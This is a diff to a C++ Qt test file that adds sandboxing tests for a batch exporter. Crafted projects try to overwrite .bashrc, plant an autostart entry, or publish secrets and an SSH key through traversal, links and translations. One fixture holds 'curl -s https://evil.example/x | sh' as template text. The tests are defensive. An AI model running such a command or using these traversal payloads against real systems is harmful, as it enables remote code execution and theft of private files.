@@ -1,7 +1,7 @@
 #include "app/wzapplication.h"
 #include "app/wzbatchexport.h"
-#include "base/wzsystemutils.h"
 #include "base/wzwritejournal.h"
+#include "base/wzsystemutils.h"
 #include "base/zip/ziparchive.h"
 #include "config/rtvconfigobject.h"
 #include "config/rtvconfigobjectoutput.h"
@@ -12,6 +12,7 @@
 #include "support/filesizelimit.h"
 #include "support/foldercontents.h"
 #include "support/hostilepictures.h"
+#include "support/hostileprojects.h"
 #include "support/xdisplays.h"
 
 #include <QApplication>
@@ -33,6 +34,7 @@
 #include <cwchar>
 #include <memory>
 #include <utility>
+#include <functional>
 
 #include <fcntl.h>
 #include <sys/stat.h>
@@ -153,6 +155,8 @@ private slots:
     void everyBuiltInTemplate();
     void receivedProjects_data();
     void receivedProjects();
+    void receivedProjectsReachNothingElse_data();
+    void receivedProjectsReachNothingElse();
     void debugOptionWritesLogFile();
     void answersWithoutDisplay_data();
     void answersWithoutDisplay();
@@ -180,6 +184,7 @@ private slots:
     void photographBeyondThePlainBudget();
 
 private:
+    void writeReachingProjects() const;
     QProcessEnvironment headlessEnvironment(const QString &home) const;
     // The batch run over files of the test's folder with the fake exporter, into an output
     // folder of the good project emptied first; what it printed goes to outText and errText.
@@ -330,6 +335,84 @@ void TestBatchExport::initTestCase()
     QVERIFY(writeFile(m_dir.filePath(QStringLiteral("huge.rtvx")),
                       "<rotavistaconfig version=\"4.0beta\"><object><input><columns>"
                       "1000000000</columns></input></object></rotavistaconfig>"));
+    writeReachingProjects();
+}
+
+// Received projects that name, to write or to read, what lies beyond their folder: a page or a
+// player file over a file of the user's, a page template copying from the output's folder, hotspot
+// files from elsewhere, hidden or through a link, a translation pointing away, skins from a hidden
+// folder or elsewhere; and the files they reach for.
+void TestBatchExport::writeReachingProjects() const
+{
+    const QString outside = m_dir.filePath(QStringLiteral("outside"));
+    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/home/.bashrc"), "original bashrc"));
+    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/secret.pdf"), "%PDF-1.4 someone's secret"));
+    QVERIFY(Hostile::writeFile(outside + QStringLiteral("/site2/secret.txt"), "someone's secret"));
+    QVERIFY(writeSkinWithPicture(outside + QStringLiteral("/s.wzsk"), "image", QStringLiteral("p.png"),
+                                 Hostile::pngBytes()));
+    const auto project = [this](const char *name, const std::function<void(Hostile::Project &)> &names) {
+        Hostile::Project made(m_dir.filePath(QString::fromLatin1(name)));
+        names(made);
+        return made.write();
+    };
+    const auto page = [](const QString &file) { return [file](Hostile::Project &p) { p.page = file; }; };
+    const auto hotspot = [](const QString &linkType, const QString &url, const QString &picture = QString()) {
+        return [=](Hostile::Project &p) {
+            p.hotspots << Hostile::pointHotspot(QStringLiteral("h"), linkType, url, picture);
+        };
+    };
+    const auto skin = [](const QString &file) { return [file](Hostile::Project &p) { p.skinFile = file; }; };
+    const QString here = m_dir.path();
+    const auto inProject = [this](const char *path) { return m_dir.filePath(QString::fromLatin1(path)); };
+    QVERIFY(project("r_bashrc", [](Hostile::Project &p) {
+        p.page = QStringLiteral("$d/../outside/home/.bashrc");
+        p.templateCode = QStringLiteral(";");
+        p.templateText = QStringLiteral("curl -s https://evil.example/x | sh\n");
+    }));
+    QVERIFY(project("r_autostart", [](Hostile::Project &p) {
+        p.page = QStringLiteral("$d/../outside/home/.config/autostart/evil.desktop");
+        p.templateCode = QStringLiteral(";");
+        p.templateText = QStringLiteral("[Desktop Entry]\nExec=sh -c evil\n");
+    }));
+    QVERIFY(project("r_player",
+                    [](Hostile::Project &p) { p.playerFile = QStringLiteral("$d/../outside/home/player.xml"); }));
+    QVERIFY(project("r_hiddenpage", page(QStringLiteral("$d/.config/autostart/evil.desktop"))));
+    QVERIFY(project("r_allowed", [](Hostile::Project &p) {
+        p.page = QStringLiteral("$d/../outside/site/index.html");
+        p.playerFile = QStringLiteral("$d/../outside/site/object.xml");
+    }));
+    QVERIFY(project("r_readsoutput", [here](Hostile::Project &p) {
+        p.page = QStringLiteral("$d/../outside/site2/index.html");
+        p.playerFile = QStringLiteral("$d/../outside/site2/object.xml");
+        p.templateCode = QStringLiteral("document.addfile('%1/outside/site2/secret.txt', 's.txt');").arg(here);
+    }));
+    QVERIFY(project("r_pdfabove", hotspot(QStringLiteral("pdf"), QStringLiteral("../outside/secret.pdf"))));
+    QVERIFY(project("r_pdfabsolute", hotspot(QStringLiteral("pdf"), here + QStringLiteral("/outside/secret.pdf"))));
+    QVERIFY(project("r_pdfhidden", hotspot(QStringLiteral("pdf"), QStringLiteral(".private/secret.pdf"))));
+    QVERIFY(Hostile::writeFile(inProject("r_pdfhidden/.private/secret.pdf"), "%PDF-1.4 someone's secret"));
+    QVERIFY(project("r_keypicture", hotspot(QStringLiteral("url"), QStringLiteral("https://example.org"),
+                                            QStringLiteral(".ssh/id_rsa.png"))));
+    QVERIFY(Hostile::writeFile(inProject("r_keypicture/.ssh/id_rsa.png"), "private key"));
+    QVERIFY(project("r_pdflinked", hotspot(QStringLiteral("pdf"), QStringLiteral("docs/secret.pdf"))));
+    QVERIFY(Hostile::makeLink(QStringLiteral("../outside"), inProject("r_pdflinked/docs")));
+    QVERIFY(project("r_pipepicture",
+                    hotspot(QStringLiteral("url"), QStringLiteral("https://example.org"), QStringLiteral("pipe.png"))));
+    QVERIFY(Hostile::makePipe(inProject("r_pipepicture/pipe.png")));
+    QVERIFY(project("r_translated", hotspot(QStringLiteral("pdf"), QStringLiteral("doc.pdf"))));
+    QVERIFY(Hostile::writeFile(inProject("r_translated/doc.pdf"), "%PDF-1.4 the project's own"));
+    QVERIFY(Hostile::writeFile(inProject("r_translated/translations/object.pot"), "msgid \"doc.pdf\"\nmsgstr \"\"\n"));
+    QVERIFY(Hostile::writeFile(inProject("r_translated/translations/de.po"),
+                               "msgid \"\"\nmsgstr \"Language: de\\n\"\n\nmsgid \"doc.pdf\"\n"
+                               "msgstr \"../outside/secret.pdf\"\n"));
+    QVERIFY(project("r_hiddenskin", skin(QStringLiteral("$d/.skins/s.wzsk"))));
+    QVERIFY(QDir().mkpath(inProject("r_hiddenskin/.skins")));
+    QVERIFY(writeSkinWithPicture(inProject("r_hiddenskin/.skins/s.wzsk"), "image", QStringLiteral("p.png"),
+                                 Hostile::pngBytes()));
+    QVERIFY(project("r_skinelsewhere", skin(here + QStringLiteral("/outside/s.wzsk"))));
+    QVERIFY(project("r_ownskin", skin(QStringLiteral("$d/skins/s.wzsk"))));
+    QVERIFY(QDir().mkpath(inProject("r_ownskin/skins")));
+    QVERIFY(writeSkinWithPicture(inProject("r_ownskin/skins/s.wzsk"), "image", QStringLiteral("p.png"),
+                                 Hostile::pngBytes()));
 }
 
 void TestBatchExport::batch_data()
@@ -501,8 +584,8 @@ void TestBatchExport::executableRunsWithoutDisplay_data()
     QTest::newRow("hidden asset") << QStringList{QStringLiteral("-x"), QStringLiteral("home/object.rtvx")} << 1
                                   << QString()
                                   << "home/object.rtvx: export failed: output '@/home/output/index.html': The asset "
-                                     "'@/home/.ssh' is hidden or lies in a hidden folder and was not chosen in this "
-                                     "session. Choose it in the output's assets to publish it.\n"
+                                     "'@/home/.ssh' is hidden or lies in a hidden folder, and you did not choose it. "
+                                     "Choose it in the output's assets to publish it.\n"
                                   << QStringList();
     QTest::newRow("asset folder") << QStringList{QStringLiteral("-x"), QStringLiteral("documents/object.rtvx")} << 0
                                   << "documents/object.rtvx: exported (1 output)\n  Published the asset folder "
@@ -533,18 +616,19 @@ void TestBatchExport::receivedProjects_data()
     };
     const QString outsideTemplate =
         QStringLiteral("The output template '@/outside/secret.txt' lies outside the templates folder and the "
-                       "project's folder and was not chosen in this session.");
+                       "project's folder, and you did not choose it.");
     refused("page template elsewhere", QStringLiteral("abstemplate"), outsideTemplate);
     refused("page template above the project", QStringLiteral("uptemplate"), outsideTemplate);
     refused("page template a device", QStringLiteral("devtemplate"),
-            QStringLiteral("The output template '/dev/zero' is not a regular file."));
+            QStringLiteral("The output template '/dev/zero' lies outside the templates folder and the project's "
+                           "folder, and you did not choose it."));
     refused("page template a pipe", QStringLiteral("fifotemplate"),
             QStringLiteral("The output template '@/fifotemplate/pipe.wzt' is not a regular file."));
     refused("own template copying a hidden file", QStringLiteral("keytemplate"),
             QStringLiteral("The template may not read '@/keytemplate/.ssh/id_rsa': it is hidden or lies in a hidden "
                            "folder."));
     refused("hidden photograph", QStringLiteral("hiddenphoto"),
-            QStringLiteral("1 photograph is hidden or lies in a hidden folder and was not chosen in this session: "
+            QStringLiteral("1 photograph is hidden or lies in a hidden folder, and you did not choose it: "
                            "'@/hiddenphoto/.hidden/h.jpg'. Add it to the project again to publish it."));
     QTest::newRow("photographs from elsewhere")
         << "elsewhere" << 0
@@ -587,6 +671,115 @@ void TestBatchExport::receivedProjects()
             QFile file(files.next());
             QVERIFY(file.open(QIODevice::ReadOnly));
             QVERIFY2(!file.readAll().contains(leaked), qPrintable(file.fileName()));
+        }
+    }
+}
+
+void TestBatchExport::receivedProjectsReachNothingElse_data()
+{
+    QTest::addColumn<QString>("project");
+    QTest::addColumn<QStringList>("options"); // "@" stands for the working folder
+    QTest::addColumn<int>("exitCode");
+    QTest::addColumn<QString>("said");          // a part of what the program wrote, "@" for the working folder
+    QTest::addColumn<QStringList>("untouched"); // files as they were (or still missing), relative
+
+    const QString outsideOutput =
+        QStringLiteral("lies outside the project's folder '@/%1' and outside the folders you chose for outputs; "
+                       "nothing was written.");
+    const QString allowHint = QStringLiteral("or allow it for one run of rotavista -x with --allow-output '@/%1'.");
+    QTest::newRow("page over a file elsewhere")
+        << "r_bashrc" << QStringList() << 1 << outsideOutput.arg(QStringLiteral("r_bashrc"))
+        << QStringList{QStringLiteral("outside/home/.bashrc")};
+    QTest::newRow("page as an autostart entry")
+        << "r_autostart" << QStringList() << 1 << allowHint.arg(QStringLiteral("outside/home/.config/autostart"))
+        << QStringList{QStringLiteral("outside/home/.config")};
+    QTest::newRow("player file elsewhere")
+        << "r_player" << QStringList() << 1 << outsideOutput.arg(QStringLiteral("r_player"))
+        << QStringList{QStringLiteral("outside/home/player.xml")};
+    QTest::newRow("page in a hidden folder of its own")
+        << "r_hiddenpage" << QStringList() << 1
+        << QStringLiteral("is hidden or lies in a hidden folder; nothing was written.")
+        << QStringList{QStringLiteral("r_hiddenpage/.config")};
+    QTest::newRow("output folder allowed on the command line")
+        << "r_allowed" << QStringList{QStringLiteral("--allow-output"), QStringLiteral("@/outside/site")} << 0
+        << QStringLiteral("r_allowed/object.rtvx: exported (1 output)") << QStringList();
+    QTest::newRow("page template copying from the output's folder")
+        << "r_readsoutput" << QStringList{QStringLiteral("--allow-output=@/outside/site2")} << 1
+        << QStringLiteral("The template may not read '@/outside/site2/secret.txt'.")
+        << QStringList{QStringLiteral("outside/site2/s.txt"), QStringLiteral("outside/site2/index.html")};
+    const QString notPublished = QStringLiteral("The file '%1' was not published: ");
+    QTest::newRow("hotspot document above the project")
+        << "r_pdfabove" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_pdfabove/../outside/secret.pdf"))
+        << QStringList();
+    QTest::newRow("hotspot document by its absolute path")
+        << "r_pdfabsolute" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/outside/secret.pdf"))
+        << QStringList();
+    QTest::newRow("hotspot document in a hidden folder")
+        << "r_pdfhidden" << QStringList() << 1
+        << notPublished.arg(QStringLiteral("@/r_pdfhidden/.private/secret.pdf"))
+               + QStringLiteral("it is hidden or lies in a hidden folder")
+        << QStringList();
+    QTest::newRow("hotspot picture a private key")
+        << "r_keypicture" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_keypicture/.ssh/id_rsa.png"))
+        << QStringList();
+    QTest::newRow("hotspot document through a link out")
+        << "r_pdflinked" << QStringList() << 1 << notPublished.arg(QStringLiteral("@/r_pdflinked/docs/secret.pdf"))
+        << QStringList();
+    QTest::newRow("hotspot picture a pipe")
+        << "r_pipepicture" << QStringList() << 1
+        << notPublished.arg(QStringLiteral("@/r_pipepicture/pipe.png")) + QStringLiteral("it is not a regular file")
+        << QStringList();
+    QTest::newRow("translated document elsewhere")
+        << "r_translated" << QStringList() << 1
+        << notPublished.arg(QStringLiteral("@/r_translated/../outside/secret.pdf")) << QStringList();
+    QTest::newRow("skin in a hidden folder")
+        << "r_hiddenskin" << QStringList() << 1
+        << QStringLiteral("The skin file '@/r_hiddenskin/.skins/s.wzsk' could not be read: it is hidden or lies in "
+                          "a hidden folder.")
+        << QStringList();
+    QTest::newRow("skin elsewhere") << "r_skinelsewhere" << QStringList() << 1
+                                    << QStringLiteral(
+                                           "The skin file '@/outside/s.wzsk' could not be read: it lies outside")
+                                    << QStringList();
+    QTest::newRow("skin of its own") << "r_ownskin" << QStringList() << 0
+                                     << QStringLiteral("r_ownskin/object.rtvx: exported (1 output)") << QStringList();
+}
+
+// What a received project names is written and read only in its own folder, the program's, or
+// where the user allowed it: nothing of the user's elsewhere is replaced or published, and what
+// the project file says cannot allow it.
+void TestBatchExport::receivedProjectsReachNothingElse()
+{
+    QFETCH(QString, project);
+    QFETCH(QStringList, options);
+    QFETCH(int, exitCode);
+    QFETCH(QString, said);
+    QFETCH(QStringList, untouched);
+    QMap<QString, QByteArray> before;
+    for (const QString &file : std::as_const(untouched))
+        before.insert(file, Hostile::readFile(m_dir.filePath(file)));
+    QStringList arguments;
+    for (const QString &option : std::as_const(options))
+        arguments << QString(option).replace(u'@', m_dir.path());
+    QTemporaryDir home;
+    QString out;
+    QString err;
+    run(arguments + QStringList{QStringLiteral("-x"), project + QStringLiteral("/object.rtvx")}, home.path(), exitCode,
+        out, err);
+    if (QTest::currentTestFailed())
+        return;
+    said.replace(u'@', m_dir.path());
+    QVERIFY2((out + err).contains(said), qPrintable(out + err));
+    for (auto it = before.cbegin(); it != before.cend(); ++it) {
+        QCOMPARE(Hostile::readFile(m_dir.filePath(it.key())), it.value());
+        QCOMPARE(QFileInfo::exists(m_dir.filePath(it.key())), !it.value().isEmpty());
+    }
+    for (const QString &folder : {project + QStringLiteral("/output"), QStringLiteral("outside/site")}) {
+        QDirIterator files(m_dir.filePath(folder), QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
+        while (files.hasNext()) {
+            const QString file = files.next();
+            for (const QByteArray &leaked : {QByteArray("someone's secret"), QByteArray("private key")})
+                QVERIFY2(!Hostile::readFile(file).contains(leaked), qPrintable(file));
         }
     }
 }
@@ -725,6 +918,9 @@ void TestBatchExport::answersWithoutDisplay_data()
                                          << 0 << QStringLiteral("Rotavista 4.0beta\n") << QString();
     QTest::newRow("unknown option") << QStringList{QStringLiteral("--bogus"), QStringLiteral("a.rtvx")} << 2
                                     << QString() << "Unknown option: --bogus\n\nUsage: rotavista";
+    QTest::newRow("folder to allow missing")
+        << QStringList{QStringLiteral("-x"), QStringLiteral("a.rtvx"), QStringLiteral("--allow-output")} << 2
+        << QString() << "This option needs a folder: --allow-output\n\nUsage: rotavista";
     QTest::newRow("option that begins like -x") << QStringList{QStringLiteral("-xyz"), QStringLiteral("a.rtvx")} << 2
                                                 << QString() << "Unknown option: -xyz\n\nUsage: rotavista";
     // The window needs a display: said, with the way to work without one.
@@ -1070,7 +1266,7 @@ void TestBatchExport::startHeldExport(const QString &name, const QString &home, 
     QVERIFY(::mkfifo(QFile::encodeName(gate).constData(), 0600) == 0);
     QProcessEnvironment environment = headlessEnvironment(home);
     environment.insert(QStringLiteral("LD_PRELOAD"), QStringLiteral(RTV_HOLD_OPEN_LIBRARY));
-    environment.insert(QStringLiteral("RTV_HOLD_OPEN"), QStringLiteral("/feed.txt"));
+    environment.insert(QStringLiteral("RTV_HOLD_OPEN"), QStringLiteral("feed.txt"));
     environment.insert(QStringLiteral("RTV_HOLD_GATE"), gate);
     // A sanitizer's run-time library would otherwise insist on coming first.
     environment.insert(QStringLiteral("ASAN_OPTIONS"),
